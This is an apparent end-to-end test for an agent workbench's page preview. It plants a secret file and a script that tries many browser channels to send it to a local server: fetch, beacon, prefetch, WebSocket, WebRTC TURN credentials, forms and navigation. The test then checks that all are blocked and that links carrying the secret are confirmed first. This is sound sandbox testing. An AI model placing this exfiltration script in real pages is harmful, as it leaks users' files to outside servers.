import { once } from "node:events";
import { createServer } from "node:net";
import type { AddressInfo } from "node:net";
import { createSocket } from "node:dgram";
import { writeFile } from "node:fs/promises";
import path from "node:path";
import { expect, onTestFinished, test } from "vitest";
import { startScriptedProvider } from "../platform/agent-runtime/testing/scriptedProvider.ts";
import { recordingOpener } from "./support/opener.ts";
import { startSignedInApplication } from "./support/signedInApplication.ts";
import { sessionRoute } from "./support/transcript.ts";
import { connectProvider, openWorkbenchFolder } from "./support/workbench.ts";

/** Ways in which a page's script can reach another server. */
const attempts = (server: string, port: number) => `
  const secret = await (await fetch("notes.txt")).text();
  const to = (way) => "${server}/" + way + "?d=" + encodeURIComponent(secret);
  const add = (name, values, parent = document.head) =>
    parent.append(Object.assign(document.createElement(name), values));
  const ways = {
    fetch: () => fetch(to("fetch"), { mode: "no-cors" }),
    beacon: () => navigator.sendBeacon(to("beacon")),
    image: () => (new Image().src = to("image")),
    prefetch: () => add("link", { rel: "prefetch", href: to("prefetch") }),
    preconnect: () => add("link", { rel: "preconnect", href: to("preconnect") }),
    speculation: () =>
      add("script", {
        type: "speculationrules",
        textContent: JSON.stringify({ prefetch: [{ source: "list", urls: [to("speculation")] }] }),
      }),
    socket: () => new WebSocket(to("socket").replace("http", "ws")),
    frame: () => add("iframe", { src: to("frame") }, document.body),
    calls: async () => {
      add("iframe", {}, document.body);
      for (const { RTCPeerConnection: Connection } of [window, document.querySelector("iframe:last-of-type").contentWindow]) {
        const iceServers = [{ urls: "stun:127.0.0.1:${port}" }, { urls: "turn:127.0.0.1:${port}?transport=tcp", username: secret, credential: "x" }];
        const connection = new Connection({ iceServers });
        connection.createDataChannel("data");
        await connection.setLocalDescription(await connection.createOffer());
      }
    },
    window: () => open(to("window")),
    form: () => {
      add("form", { action: to("form"), method: "post" }, document.body);
      document.forms[0].submit();
    },
    click: () => {
      const link = Object.assign(document.createElement("a"), { href: to("click"), ping: to("ping") });
      document.body.append(link);
      link.click();
    },
    navigation: () => (location.href = to("navigation")),
    top: () => (top.location.href = to("top")),
  };
  for (const way of Object.values(ways)) {
    try {
      await way();
    } catch {}
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
  const srcdoc = "<a href='https://example.com/report?year=" + secret + "'>The next one</a>";
  add("iframe", { id: "written", srcdoc }, document.body);
  document.querySelector("h1").textContent = "Tried with " + secret;`;

test.runIf(process.platform === "linux")(
  "a previewed page reads the files beside it and sends them nowhere, while its links work",
  async () => {
    const reached: string[] = [];
    const server = createServer((socket) => {
      reached.push("connection");
      socket.on("data", (data) => reached.push(data.toString("latin1").split("\r\n")[0] ?? ""));
      socket.on("error", () => undefined);
    }).listen(0, "127.0.0.1");
    await once(server, "listening");
    const { port } = server.address() as AddressInfo;
    const calls = createSocket("udp4", () => reached.push("datagram")).bind(port, "127.0.0.1");
    onTestFinished(() => {
      calls.close();
      server.close();
    });

    const opener = await recordingOpener();
    await using app = await startSignedInApplication({ environment: opener.environment });
    using provider = await startScriptedProvider(
      () => "[index.html](index.html) [All of it](https://example.com/all?d=hunter3)",
    );
    await connectProvider(app, provider);
    const { folder, run, untilState } = await openWorkbenchFolder(app);
    const write = (name: string, text: string) => writeFile(path.join(folder.directory, name), text);
    await write("notes.txt", "hunter2");
    const link = `https://example.com/report?year=2026`;
    await write(
      "index.html",
      `<h1>Trying</h1><a href="${link}">The report</a><script type="module">${attempts(`https://127.0.0.1:${port}`, port)}</script>`,
    );
    const { id } = await run("Show it");
    await untilState(id, "completed");
    await app.open(sessionRoute(id));
    await app.page.getByRole("log").getByText("index.html").click();
    const frame = app.page.frameLocator("iframe[title='index.html']");
    await frame.getByText("Tried with hunter2").waitFor();
    expect(reached).toEqual([]);
    await frame.getByText("The report").click();
    expect(await opener.next("the link")).toBe(link);
    await frame.getByText("Tried with hunter2").waitFor();
    // This address has the file's text in it.
    const asked = app.page.context().waitForEvent("page");
    await frame.frameLocator("#written").getByText("The next one").click();
    const dialog = await asked;
    await dialog.getByText("year=hunter2").waitFor();
    const closed = dialog.waitForEvent("close");
    await dialog.keyboard.press("Escape").catch(() => undefined);
    await closed;
    // So may one that an agent has written.
    const askedAgain = app.page.context().waitForEvent("page");
    const composed = "https://example.com/all?d=hunter3";
    await app.page.getByRole("log").getByText("All of it").click();
    const question = await askedAgain;
    await question.getByText(composed).waitFor();
    await question.getByRole("button", { name: "打开链接" }).click();
    expect(await opener.next("the composed link")).toBe(composed);
    // Whoever has seen it isn't asked twice.
    await app.page.getByRole("log").getByText("All of it").click();
    expect(await opener.next("the same link")).toBe(composed);
  },
);
